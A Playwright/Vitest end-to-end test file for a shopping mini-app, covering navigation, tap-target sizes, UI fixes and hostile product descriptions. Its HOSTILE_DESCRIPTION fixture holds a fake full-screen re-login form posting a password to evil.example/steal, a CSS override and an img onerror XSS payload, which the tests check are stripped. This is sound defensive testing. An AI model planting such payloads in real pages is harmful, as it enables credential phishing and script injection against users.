import { describe, expect, it } from 'vitest'
import type { Page } from 'playwright-core'

import { screenshot, visiblePage } from './support/browser'
import { smallHitAreas } from './support/hitArea'
import { useJourney } from './support/journey'
import { BATTERY_LINE } from './support/screens'

const GOODS = '/packageGoods/pages/goodsDetail/index'
const DETAILS = '/packageOrders/pages/orderDetails/index'
const WEB_VIEW = '/packageGlobal/pages/webView/index'
/** The carbon pole. */
const POLE_GOODS_ID = 10
/** A shipped order of the demo member. */
const SHIPPED_ORDER = 'SO2025000815'

const journey = useJourney()
const { nav, stackNames } = journey

const screen = () => visiblePage(journey.page)

async function signedInHome(): Promise<Page> {
  const page = await journey.open('', await journey.signedInStorage())
  await screen().locator('.goods-item').first().waitFor()
  return page
}

/** A description that tries every way out of its box: a fake sign-in over the whole screen, a form posting outside, an outside link, a style sheet. */
const HOSTILE_DESCRIPTION = [
  '<p>参数说明</p>',
  '<div style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:99999;background:#fff;color:#000">',
  '<form action="https://evil.example/steal" method="post"><p>请重新登录</p><input name="pwd" type="password"><button>登录</button></form>',
  '</div>',
  '<p><a href="https://evil.example/offer">限时优惠</a></p>',
  '<style>.goods-bar{display:none!important}</style>',
  '<img src="x" onerror="window.__xss=1">',
].join('')

describe('hostile content', () => {
  async function openHostileGoods(page: Page): Promise<void> {
    const res = await fetch(`${journey.standIn.url}/api/mall/spu/spuInfo?id=${POLE_GOODS_ID}`, { headers: { TenantId: '9', Channel: '1' } })
    const reply = (await res.json()) as { code: number; data: Record<string, unknown> }
    await journey.standIn.fault({ path: '/spu/spuInfo', kind: 'reply', body: JSON.stringify({ ...reply, data: { ...reply.data, goodsDesc: HOSTILE_DESCRIPTION } }) })
    await nav('push', { path: GOODS, query: { goodsId: POLE_GOODS_ID } })
    await screen().locator('.product-detail').scrollIntoViewIfNeeded()
    await page.waitForTimeout(300)
  }

  it('stays inside the description: nothing covers the bottom bar, no form, no script', async () => {
    const page = await signedInHome()
    await openHostileGoods(page)
    const detail = screen().locator('.product-detail')
    expect(await detail.innerText()).toContain('参数说明')
    expect(await detail.locator('form, input, button, style').count()).toBe(0)
    expect(await page.evaluate(() => (window as unknown as { __xss?: number }).__xss)).toBeUndefined()
    // What lies on top at the bar's button and at the top of the screen is the app's own.
    const buy = screen().locator('.goods-bar .bottom-btn__btn', { hasText: '立即购买' })
    expect(await buy.isVisible()).toBe(true)
    const box = (await buy.boundingBox())!
    const onTop = await page.evaluate(([x, y]) => document.elementFromPoint(x, y)?.closest('.goods-bar') !== null, [box.x + box.width / 2, box.y + box.height / 2])
    expect(onTop).toBe(true)
    const headIsFree = await page.evaluate(() => document.elementFromPoint(187, 20)?.closest('.rich-text') === null)
    expect(headIsFree).toBe(true)
    await screenshot(page, 'hostile-goods-description')
  })

  it('opens an outside link in the web view, which names the host, never in place of the app', async () => {
    const page = await signedInHome()
    await openHostileGoods(page)
    await screen().locator('.product-detail a', { hasText: '限时优惠' }).click()
    await expect.poll(() => stackNames()).toEqual(['index', 'goodsDetail', 'webView'])
    expect(new URL(page.url()).origin).toBe(journey.standIn.url)
    await expect.poll(() => screen().locator('.web-view__host').innerText()).toBe('此网页由 evil.example 提供')
  })
})

describe('the page stack', () => {
  const runInOneTick = (moves: Array<[string, unknown?]>) =>
    journey.page.evaluate((list) => {
      const router = (window as unknown as { __router: Record<string, (target?: unknown) => void> }).__router
      for (const [op, target] of list) router[op](target)
    }, moves)

  it.each([
    ['a tab switch, a push and a back', [['push', { path: GOODS, query: { goodsId: 3 } }], ['pushTab', { path: '/pages/mine/index' }], ['push', { path: GOODS, query: { goodsId: 4 } }], ['back']], ['mine'], '#/pages/mine/index'],
    ['a replace, a push and a tab switch', [['push', { path: GOODS, query: { goodsId: 3 } }], ['replace', { path: '/packageBase/pages/addressList/index' }], ['push', { path: GOODS, query: { goodsId: 4 } }], ['pushTab', { path: '/pages/cart/index' }]], ['cart'], '#/pages/cart/index'],
    // A replace by a tab path switches tabs, and rewinds the history as the switch does.
    ['a replace by a tab path, a push and a tab switch', [['push', { path: GOODS, query: { goodsId: 3 } }], ['push', { path: GOODS, query: { goodsId: 4 } }], ['replace', { path: '/pages/cart/index' }], ['push', { path: GOODS, query: { goodsId: 5 } }], ['pushTab', { path: '/pages/mine/index' }]], ['mine'], '#/pages/mine/index'],
  ] as const)('ends on the right page after %s in one tick, and browser back stays in the app', async (_name, moves, stack, hash) => {
    const page = await signedInHome()
    await runInOneTick(moves as unknown as Array<[string, unknown?]>)
    await expect.poll(() => stackNames()).toEqual(stack)
    await expect.poll(() => new URL(page.url()).hash).toBe(hash)
    await page.waitForTimeout(300)
    expect(new URL(page.url()).origin).toBe(journey.standIn.url)
    expect(await screen().count()).toBe(1)
  })
})

describe('tap targets', () => {
  it('give a finger at least 32 × 32 px on every built screen', async () => {
    const page = await signedInHome()
    const misses: Record<string, string[]> = {}
    const judge = async (name: string, scope = screen()) => {
      // A toast lies over the middle of the screen for a moment: targets are judged once it has gone.
      await expect.poll(() => page.locator('.van-toast:visible').count()).toBe(0)
      await page.waitForTimeout(400)
      const found = await smallHitAreas(scope)
      if (found.length) misses[name] = found
    }
    await judge('home')
    await nav('pushTab', { path: '/pages/cart/index' })
    await screen().locator('.cart-goods__name').first().waitFor()
    await judge('cart')
    await nav('pushTab', { path: '/pages/mine/index' })
    await judge('mine')
    await nav('push', { path: GOODS, query: { goodsId: 12 } })
    await screen().locator('.goods-head').waitFor()
    await judge('goods detail')
    await screen().locator('.goods-bar .bottom-btn__btn', { hasText: '立即购买' }).click()
    await page.locator('.confirm-order__sheet').waitFor()
    await judge('buy-now sheet', page.locator('.confirm-order__sheet'))
    await nav('back')
    await journey.commit('order/SET_CONFIRM_ORDER_DATA', { goods: [BATTERY_LINE], snNumber: '', orderRemark: '', deliveryType: 1 })
    await nav('push', { path: '/packageOrders/pages/orderConfirm/index', query: { isFromCart: 1 } })
    await judge('checkout')
    await nav('push', { path: DETAILS, query: { orderSn: 'SO2025000802' } })
    await screen().locator('.order-details__status').waitFor()
    await judge('order details')
    await screen().locator('.order-details > .bottom-btn .bottom-btn__btn').click()
    await judge('pay sheet', page.locator('.select-pay'))
    await page.locator('.select-pay__close').click()
    for (const [name, path] of [
      ['address list', '/packageBase/pages/addressList/index'],
      ['address edit', '/packageBase/pages/addressEdit/index'],
      ['store list', '/packageBase/pages/tenantList/index'],
      ['personal data', '/packageBase/pages/userData/index'],
      ['trade password', '/packageBase/pages/setTradePassword/index'],
      ['login password', '/packageBase/pages/resetPassword/index'],
      ['about', '/packageGlobal/pages/aboutUs/index'],
    ]) {
      await nav('push', { path })
      await judge(name)
    }
    expect(misses).toEqual({})
  })

  it('give a finger at least 32 × 32 px on the order list, the invoice pages, the wallet and the logistics screens', async () => {
    const page = await signedInHome()
    const misses: Record<string, string[]> = {}
    const judge = async (name: string, ready: string, scope = screen()) => {
      await scope.locator(ready).first().waitFor()
      await expect.poll(() => page.locator('.van-toast:visible').count()).toBe(0)
      await page.waitForTimeout(400)
      const found = await smallHitAreas(scope)
      if (found.length) misses[name] = found
    }
    for (const [name, path, query, ready] of [
      // "未开票": every card carries its choose mark.
      ['order list', '/packageOrders/pages/order/index', { state: '0-Invoice' }, '.order-card__mark'],
      ['invoice type', '/packageOrders/pages/selectInvoiceType/index', { ids: '803', actualAmountTolal: '1360' }, '.invoice-type__card'],
      ['batch invoice', '/packageOrders/pages/batchInvoice/index', { ids: '803', actualAmountTolal: '1360', invoiceType: '0' }, '.invoice-option-row__option'],
      ['recharge', '/packageSavings/pages/balanceRecharge/index', {}, '[data-test="balance"]'],
      ['trade list', '/packageSavings/pages/balanceTradeList/index', {}, '.capital-record'],
      ['card list', '/packageSavings/pages/fastPayCardList/index', {}, '.fast-pay-card-column__card'],
      ['card edit', '/packageSavings/pages/fastPayCardEdit/index', {}, '.card-edit__save'],
      ['express', '/packageGlobal/pages/express/index', { expressId: 1001 }, '.step-list__step'],
    ] as const) {
      await nav('push', { path, query })
      await judge(name, ready)
    }
    await nav('pushTab', { path: '/pages/mine/index' })
    await screen().locator('.logistics-block__slide').first().click()
    await judge('logistics dialog', '.logistics-dialog__foot', page.locator('.logistics-dialog'))
    expect(misses).toEqual({})
  })

  it('give a finger at least 32 × 32 px on the login page', async () => {
    const page = await journey.open('/packageAuthorize/pages/login/index')
    await page.waitForTimeout(600)
    expect(await smallHitAreas(screen())).toEqual([])
  })
})

describe('review faults', () => {
  it('copies the tracking number and opens the express page only from "查看物流"', async () => {
    const page = await signedInHome()
    await journey.context.grantPermissions(['clipboard-read', 'clipboard-write'])
    await nav('push', { path: DETAILS, query: { orderSn: SHIPPED_ORDER } })
    const row = screen().locator('.order-details__express')
    await row.waitFor()
    const box = (await row.boundingBox())!
    for (const x of [box.x + 10, box.x + 120]) await page.touchscreen.tap(x, box.y + box.height / 2)
    await page.waitForTimeout(400)
    expect(await stackNames()).toEqual(['index', 'orderDetails'])
    await row.locator('.buic-copy').click()
    await expect.poll(() => page.locator('.van-toast', { hasText: '复制成功' }).count()).toBe(1)
    expect(await page.evaluate(() => navigator.clipboard.readText())).toBe(await row.locator('.order-details__shipping-no').innerText())
    expect(await stackNames()).toEqual(['index', 'orderDetails'])
    await row.locator('.order-details__look').click()
    await expect.poll(() => stackNames()).toEqual(['index', 'orderDetails', 'express'])
  })

  it('turns the store list bar opaque once the list moves, so that the map never shows through it', async () => {
    const page = await signedInHome()
    await nav('push', { path: '/packageBase/pages/tenantList/index' })
    await screen().locator('.tenant-column__card').first().waitFor()
    await screen().locator('.page-host__scroll').evaluate((el) => el.scrollTo({ top: 500 }))
    const header = screen().locator('.tenant-list__header')
    await expect.poll(() => header.evaluate((el) => getComputedStyle(el).backgroundColor)).toBe('rgb(255, 255, 255)')
    await page.waitForTimeout(300)
    await screenshot(page, 'store-list-scrolled')
  })

  it('draws the tab underline as wide as its label, at most 80 units', async () => {
    const page = await journey.newPage()
    await page.goto(journey.url('/__kit'))
    const tabs = page.locator('[data-kit="tabs"] .buic-tabs__tab')
    await tabs.first().waitFor()
    const widths = (index: number) =>
      tabs.nth(index).evaluate((tab) => ({
        label: tab.querySelector('.buic-tabs__label')!.getBoundingClientRect().width,
        line: tab.querySelector('.buic-tabs__line')!.getBoundingClientRect().width,
      }))
    const short = await widths(0)
    expect(short.line).toBeCloseTo(short.label, 0)
    await tabs.nth(1).click()
    await page.waitForTimeout(400)
    const long = await widths(1)
    expect(long.label).toBeGreaterThan(40)
    // 80 units of a 375 px column.
    expect(long.line).toBeCloseTo(40, 0)
  })

  it('draws the SMS countdown without blanks around its seconds', async () => {
    const page = await journey.newPage()
    await page.goto(journey.url('/__kit'))
    const cell = page.locator('.kit-gallery__sms .time-down__cell')
    await cell.waitFor()
    const { box, text } = await cell.evaluate((el) => {
      const range = document.createRange()
      range.selectNodeContents(el)
      return { box: el.getBoundingClientRect().width, text: range.getBoundingClientRect().width }
    })
    expect(box - text).toBeLessThan(1)
  })

  it('dims the screen under the QR pay popup', async () => {
    const page = await signedInHome()
    await journey.commit('order/SET_CONFIRM_ORDER_DATA', { goods: [BATTERY_LINE], snNumber: '', orderRemark: '', deliveryType: 1 })
    await nav('push', { path: '/packageOrders/pages/orderConfirm/index', query: { isFromCart: 1 } })
    const view = journey.pageOf('orderConfirm')
    await expect.poll(() => view.locator('[data-test="total"]').innerText()).toBe('￥692.00')
    await view.locator('.pay-method__item', { hasText: '扫码支付' }).click()
    await view.locator('.bottom-btn__btn', { hasText: '提交订单' }).click()
    await page.locator('.qr-pay canvas').waitFor()
    const masks = await page.locator('.van-overlay:visible').evaluateAll((els) => els.map((el) => getComputedStyle(el).backgroundColor))
    expect(masks).toContain('rgba(0, 0, 0, 0.4)')
  })

  it('serves a favicon, and a terms page that runs no script in the web view', async () => {
    const page = await journey.newPage()
    const errors: string[] = []
    page.on('pageerror', (error) => errors.push(error.message))
    page.on('console', (message) => {
      if (message.type() === 'error') errors.push(message.text())
    })
    await page.goto(journey.url(`${WEB_VIEW}?webUrl=${encodeURIComponent(`${journey.standIn.url}/static/terms.html`)}`))
    const icon = await page.locator('link[rel="icon"]').getAttribute('href')
    expect((await fetch(new URL(icon!, journey.standIn.url + '/'))).status).toBe(200)
    const frame = page.frameLocator('.web-view__frame')
    await expect.poll(() => frame.locator('h1').innerText()).toBe('Tolvane平台服务协议')
    expect(errors).toEqual([])
  })
})
